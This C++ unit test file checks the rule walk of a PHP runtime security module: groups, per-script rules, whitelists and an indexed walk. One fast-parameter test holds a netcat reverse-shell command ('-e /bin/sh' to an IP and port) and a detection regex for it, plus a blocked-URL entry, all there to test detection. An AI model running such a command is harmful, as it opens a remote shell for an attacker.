// The check chain on storages built by the tool and attached as the module attaches them:
// the group walk, the per-script walk, the start-of-request walk, the fast parameter
// checks, and the index of the group walk against the full walk.
#include <gtest/gtest.h>

#include <cstdio>
#include <random>
#include <string>
#include <vector>

#include "chain_fixture.h"
#include "vesk_runtime.h"

using chain_test::AttachedStorage;
using chain_test::set_params;

namespace {

constexpr const char *SCRIPT = "/var/www/site/index.php";
constexpr const char *ADMIN = "/var/www/site/admin.php";

struct Verdict {
  int detected = 0, kind = 0, rule_id = 0, block_level = 0;
  std::string text;  // the history text after the check
  bool operator==(const Verdict &) const = default;
};

std::ostream &operator<<(std::ostream &os, const Verdict &v) {
  return os << "{detected " << v.detected << " kind " << v.kind << " rule " << v.rule_id << " block " << v.block_level
            << " text " << v.text << "}";
}

Verdict check(const char *function, std::string text, int32_t min_level = 0, int32_t group_id = 0, int log = 0) {
  CheckResult r;
  vesk_check_chain(nullptr, &r, log, function, text.data(), text.size(), min_level, group_id);
  return {r.detected, r.kind, r.rule_id, r.block_level, text};
}

std::vector<uint32_t> counted_ids() {
  std::vector<uint32_t> ids;
  for (uint32_t i = 0; i < vesk_counter_saver_get_items(); ++i) ids.push_back(vesk_counter_saver_index(i)->id);
  return ids;
}

// Groups in this order: 2 (disabled), 1 (enabled), 3 (enabled for application 7 only).
const std::string GROUPS =
    "  - group:\n      group_id: 2\n      group_name: off\n      app_name_id: 0\n      enabled: no\n"
    "  - group:\n      group_id: 1\n      group_name: on\n      app_name_id: 0\n      enabled: yes\n"
    "  - group:\n      group_id: 3\n      group_name: app\n      app_name_id: 7\n      enabled: yes\n";

std::string rule(int id, int group, const std::string &fields) {
  return "  - rule:\n      id: " + std::to_string(id) + "\n      group_id: " + std::to_string(group) + "\n" + fields;
}

AttachedStorage::Sources walk_sources() {
  AttachedStorage::Sources s;
  s.rules_yaml =
      chain_test::rules_head("", GROUPS) +
      rule(101, 2, "      funcname: system\n      detection: 'c:e'\n      action: BLOCK\n") +
      rule(102, 1, "      funcname: system\n      detection: 'c:e'\n      level: 3\n      action: LOG\n") +
      rule(103, 1, "      funcname: exec\n      detection: 'c:e'\n") +
      rule(104, 1, "      funcname: system\n      detection: 'c:e'\n      target: before_execution_negative\n") +
      rule(90000, 3, "      funcname: mail\n      detection: 'c:m'\n      action: LOG\n") +
      rule(130000, 1, "      funcname: assert\n      detection: 's:o|'\n      action: BLOCK\n");
  s.script_rules_yaml =
      "rules:\n"
      "  - rule:\n      id: 201\n      script: /var/www/site/index.php\n      funcname: system\n"
      "      detection: 'c:e'\n      level: 3\n"
      "  - rule:\n      id: 202\n      script: '*'\n      funcname: eval\n      detection: 'c:o'\n";
  s.whitelist = chain_test::whitelist_v4({{ADMIN, {102}}});
  return s;
}

struct WalkTest : ::testing::Test {
  void SetUp() override { chain_test::reset_request(); }
  void TearDown() override { chain_test::reset_request(); }
};

TEST_F(WalkTest, GroupsLevelsAndPerScriptRules) {
  AttachedStorage storage(walk_sources());
  ASSERT_TRUE(storage.ok);
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);
  struct Case {
    const char *what;
    const char *function;
    const char *text;
    int32_t min_level, group_id;
    int rule_id;
  };
  const Case cases[] = {
      {"the disabled group is skipped", "system", "e|", 0, 0, 102},
      {"the disabled group is walked by its id", "system", "e|", 0, 2, 101},
      {"level 3 is below minimum 4 in the group walk, not per script", "system", "e|", 4, 0, 201},
      {"other function of the group", "exec", "e|", 0, 0, 103},
      {"a group of application 7 is enabled for every application", "mail", "m|", 0, 0, 90000},
      {"the rule of \"*\"", "eval", "o|", 0, 0, 202},
      {"nothing matches", "system", "i|", 0, 0, 0},
  };
  for (const Case &c : cases)
    EXPECT_EQ(check(c.function, c.text, c.min_level, c.group_id).rule_id, c.rule_id) << c.what;

  const Verdict logged = check("mail", "m|");
  EXPECT_EQ(logged.block_level, 1) << "id 90,000 blocks even as a log rule";
  const Verdict internal = check("assert", "o|");
  EXPECT_EQ(internal.kind, VESK_KIND_INTERNAL);
  const Verdict none = check("system", "i|", 0, 0, /*log=*/1);
  EXPECT_EQ(none, (Verdict{1, VESK_KIND_LOG, 0, 0, "i|"}));
}

// A call that no rule fires names no parameter, also when a rule on the way matched one
// before a later condition of its own failed: the module's audit line would otherwise show
// that parameter as if it had decided something.
TEST_F(WalkTest, CallThatNoRuleFiresNamesNoParameter) {
  AttachedStorage::Sources s;
  s.rules_yaml = chain_test::rules_head("", GROUPS) +
                 rule(105, 1,
                      "      funcname: exec\n      detection: 'c:e'\n      check_buf: 's:evil'\n"
                      "      file_op_name: 's:nothing-of-the-kind'\n      action: BLOCK\n");
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);
  set_params({"evil"});
  EXPECT_EQ(check("exec", "e|", 0, 0, /*log=*/1), (Verdict{1, VESK_KIND_LOG, 0, 0, "e|"}));
  EXPECT_EQ(vesk_get_matched_param_index(), -1);
}

TEST_F(WalkTest, WhitelistedForOneScript) {
  AttachedStorage storage(walk_sources());
  ASSERT_TRUE(storage.ok);
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);
  EXPECT_EQ(check("system", "e|").rule_id, 102);
  vesk_set_cur_php_fname(ADMIN, nullptr, 1);
  EXPECT_EQ(check("system", "e|").rule_id, 0);
  EXPECT_EQ(check("system", "e|", 0, 2).rule_id, 101);
}

// The module sets the running script from a buffer that the interpreter reuses: a new
// name in the same buffer must bring that script's own per-script rules.
TEST_F(WalkTest, PerScriptRulesFollowANameRewrittenInTheSameBuffer) {
  AttachedStorage storage(walk_sources());
  ASSERT_TRUE(storage.ok);
  char name[VESK_SCRIPT_NAME_SIZE];
  const struct {
    const char *script;
    int rule_id;  // below the group rules' level, so only per-script rules answer
  } cases[] = {{SCRIPT, 201}, {ADMIN, 0}, {SCRIPT, 201}};
  for (const auto &c : cases) {
    std::snprintf(name, sizeof name, "%s", c.script);
    vesk_set_cur_php_fname(name, nullptr, 0);
    EXPECT_EQ(check("system", "e|", 4).rule_id, c.rule_id) << c.script;
  }
}

// While counting, the walk evaluates every rule it would evaluate without an index, in
// its order, and counts each under its id; the rules of other functions included.
TEST_F(WalkTest, CountersFollowTheFullWalk) {
  AttachedStorage storage(walk_sources());
  ASSERT_TRUE(storage.ok);
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);
  EXPECT_EQ(check("system", "x|").rule_id, 0);
  EXPECT_TRUE(vesk_check_chain_index_ready(vesk_get_global_data()));

  vesk_counter_saver_set_active(1, 1);
  vesk_counter_saver_reset();
  EXPECT_EQ(check("system", "x|").rule_id, 0);
  // Group 1: 102, 103, 130000 (104 starts requests only); group 3: 90000; then the
  // script's file (201) and the file of "*" (202).
  EXPECT_EQ(counted_ids(), (std::vector<uint32_t>{102, 103, 130000, 90000, 201, 202}));
  vesk_counter_saver_reset();
  EXPECT_EQ(check("system", "x|", 4).rule_id, 0);
  // Every group rule lies below the minimum level; the per-script walk has no level.
  EXPECT_EQ(counted_ids(), (std::vector<uint32_t>{201, 202}));
  vesk_counter_saver_reset();
  vesk_counter_saver_set_active(0, 0);
}

// The index points into the attached storage: a release must drop it, so that a storage
// restored later at the same addresses is indexed from its own rules.
TEST_F(WalkTest, ReleaseDropsTheIndex) {
  AttachedStorage storage(walk_sources());
  ASSERT_TRUE(storage.ok);
  EXPECT_EQ(check("exec", "e|").rule_id, 103);
  const GlobalData *root = vesk_get_global_data();
  ASSERT_TRUE(vesk_check_chain_index_ready(root));
  vesk_free_global_copy();
  EXPECT_FALSE(vesk_check_chain_index_ready(root));
  EXPECT_EQ(check("exec", "e|").rule_id, 0);
}

TEST_F(WalkTest, StartOfRequest) {
  AttachedStorage::Sources s = walk_sources();
  s.lists.push_back({"exclude_files_list", "wp-includes/version.php\n"});
  s.whitelist = chain_test::whitelist_v4({{ADMIN, {104}}});
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);
  struct Case {
    const char *script;
    int rule_id;
  };
  const Case cases[] = {
      {SCRIPT, 104},
      {"/var/www/site/wp-includes/version.php", 0},  // excluded path
      {ADMIN, 0},                                    // whitelisted for that script
  };
  for (const Case &c : cases) {
    vesk_set_cur_php_fname(c.script, nullptr, 1);
    CheckResult r;
    vesk_check_chain_rinit(&r, 0, 0, 0, c.script);
    EXPECT_EQ(r.rule_id, c.rule_id) << c.script;
    EXPECT_EQ(r.detected, c.rule_id != 0) << c.script;
  }
  CheckResult r;
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);
  vesk_check_chain_rinit(&r, 0, 1, 0, SCRIPT);
  EXPECT_EQ(r.rule_id, 0) << "level 0 is below minimum 1";
  vesk_check_chain_rinit(&r, 1, 1, 0, SCRIPT);
  EXPECT_EQ(r.kind, VESK_KIND_LOG);
}

// The start-of-request walk consults the rules whitelist of the attached application, as
// the call check does: the record of all scripts, and the running script's own record
// while a running script is set.
TEST_F(WalkTest, StartOfRequestAppliesTheApplicationsWhitelist) {
  AttachedStorage::Sources s = walk_sources();
  s.whitelist = chain_test::whitelist_v4({{ADMIN, {104}}});
  s.app_whitelists = {{"shop", chain_test::whitelist_v4({{"", {104}}})},
                      {"blog", chain_test::whitelist_v4({{"", {102}}})}};
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);
  const struct {
    const char *what;
    const char *app_id;
    const char *script;  // null: the admin script was set, then the running script reset
    int rule_id;
  } cases[] = {
      {"whitelisted for all scripts", "shop", SCRIPT, 0},
      {"another application's whitelist", "blog", SCRIPT, 104},
      {"default whitelist, another script", nullptr, SCRIPT, 104},
      {"default whitelist, the script of the record", nullptr, ADMIN, 0},
      {"default whitelist, running script reset", nullptr, nullptr, 104},
  };
  for (const auto &c : cases) {
    ASSERT_EQ(storage.attach(c.app_id), VESK_ATTACH_OK) << c.what;
    vesk_set_cur_php_fname(c.script ? c.script : ADMIN, nullptr, 0);
    if (c.script == nullptr) vesk_reset_cur_php_fname();
    CheckResult r;
    vesk_check_chain_rinit(&r, 0, 0, 0, SCRIPT);
    EXPECT_EQ(r.rule_id, c.rule_id) << c.what;
  }
}

TEST_F(WalkTest, FastParameterCheckMarksTheCode) {
  AttachedStorage::Sources s = walk_sources();
  s.lists.push_back({"rce_patterns_list", "nc|block|.*\\bnc\\b.*-e\n"});
  s.lists.push_back({"black_urls_list", "evil.example\n"});
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);
  struct Case {
    std::initializer_list<std::string_view> params;
    int flags;
    char expected;
  };
  const Case cases[] = {
      {{"nc 10.0.0.1 4444 -e /bin/sh"}, 4, 'E'},
      {{"nc 10.0.0.1 4444 -e /bin/sh"}, 2, 'e'},
      {{"http://www.evil.example/a"}, 2, 'E'},
      {{"http://www.evil.example/a"}, 4, 'e'},
      {{"ls"}, 6, 'e'},
      {{"http://www.evil.example/a"}, 0, 'e'},
  };
  for (const Case &c : cases) {
    set_params(c.params);
    char code[] = "es6";
    vesk_param_check(code, nullptr, c.flags);
    EXPECT_EQ(code[0], c.expected) << c.flags;
  }
}

// The index skips only rules that cannot match the called function, and what it keeps for
// its rules (the conditions they set, their patterns' JIT records) changes no decision: a
// replay gives the same verdicts and the same history text with the index as with the full
// walk (which runs while counting).
TEST_F(WalkTest, IndexedWalkEqualsFullWalk) {
  const char *functions[] = {"system", "exec",   "shell_exec", "include",
                             "fopen",  "mail",   "fsockopen",  "stream_socket_client",
                             "eval",   "assert", "unhooked"};
  const char categories[] = "eeeiffmmmoox";
  std::mt19937 random(20240611);
  auto pick = [&](std::size_t n) { return static_cast<std::size_t>(random() % n); };
  std::string rules;
  for (int i = 0; i < 80; ++i) {
    std::string fields;
    const std::size_t f = pick(10);
    switch (i % 5) {
      case 0:
        break;  // any function
      case 1:
        fields += std::string("      funcname: ") + functions[f] + "\n";
        break;
      default:
        fields += std::string("      funcname: \"") + functions[f] + ", " + functions[pick(10)] + "\"\n";
    }
    const char c = categories[pick(11)];
    fields += (i % 3 == 0) ? std::string("      detection: 's:") + c + "|'\n"
                           : std::string("      detection: 'c:") + c + "'\n";
    if (i % 7 == 0) fields += "      check_mail: 1\n";
    if (i % 11 == 0) fields += "      check_block: yes\n";
    if (i % 4 == 0) fields += "      check_fp: no\n";
    if (i % 13 == 0) fields += "      target: before_execution_negative\n";
    // The conditions after the detection, each on some rules, which the calls' parameters
    // pass or fail.
    if (i % 6 == 1) fields += std::string("      script_ext: 's:") + (pick(2) ? ".php" : ".jpg") + "'\n";
    if (i % 5 == 2) fields += "      check_ext: .php\n";
    if (i % 4 == 3) fields += std::string("      check_buf: '") + (pick(2) ? "s:smtp" : "r:^x$") + "'\n";
    if (i % 9 == 4) fields += "      file_op_name: 'r:example'\n";
    if (i % 8 == 5) fields += "      file_op_content: 's:58'\n";
    if (i % 10 == 6) fields += "      danger_files: uploads\n";
    if (i % 12 == 7) fields += "      target: fpa_negative\n";
    fields += "      level: " + std::to_string(i % 4) + "\n";
    rules += rule(1000 + i, 1 + i % 3, fields);
  }
  AttachedStorage::Sources s;
  s.rules_yaml = chain_test::rules_head("", GROUPS) + rules;
  s.lists = {{"suspicious_files_list.uploads", ".php\n"}, {"exclude_files_list", "site/up/a.php\n"}};
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);
  vesk_set_cur_php_fname(SCRIPT, nullptr, 1);

  struct Call {
    const char *function;
    int32_t min_level, group_id;
    std::vector<std::string> params;
  };
  std::vector<Call> calls;
  for (int i = 0; i < 400; ++i)
    calls.push_back({i % 17 == 0 ? nullptr : functions[pick(11)],
                     static_cast<int32_t>(pick(4)),
                     static_cast<int32_t>(pick(4)),
                     {pick(3) == 0 ? "/var/www/site/up/a.php"
                      : pick(2)    ? "smtp.example:25"
                                   : "x",
                      pick(2) ? "587" : "25"}});
  auto replay = [&](bool counting) {
    vesk_counter_saver_set_active(counting, counting);
    vesk_queue_buffer_init(0);
    std::vector<Verdict> out;
    std::size_t i = 0;
    for (const Call &c : calls) {
      vesk_free_func_params_new();
      for (const std::string &p : c.params)
        vesk_add_func_param_value_add_new(p.c_str(), static_cast<int32_t>(p.size()));
      vesk_queue_buffer_add(categories[i++ % 12]);
      CheckResult r;
      vesk_check_chain(nullptr, &r, 0, c.function, vesk_queue_buffer_string(), vesk_queue_buffer_string_len(),
                       c.min_level, c.group_id);
      out.push_back({r.detected, r.kind, r.rule_id, r.block_level, vesk_queue_buffer_string()});
    }
    vesk_counter_saver_set_active(0, 0);
    return out;
  };
  const std::vector<Verdict> indexed = replay(false);
  EXPECT_TRUE(vesk_check_chain_index_ready(vesk_get_global_data()));
  const std::vector<Verdict> full = replay(true);
  ASSERT_EQ(indexed.size(), full.size());
  int detections = 0;
  for (std::size_t i = 0; i < full.size(); ++i) {
    EXPECT_EQ(indexed[i], full[i]) << "call " << i;
    detections += full[i].detected;
  }
  EXPECT_GT(detections, 50) << "the replay should exercise matching rules";
}

}  // namespace
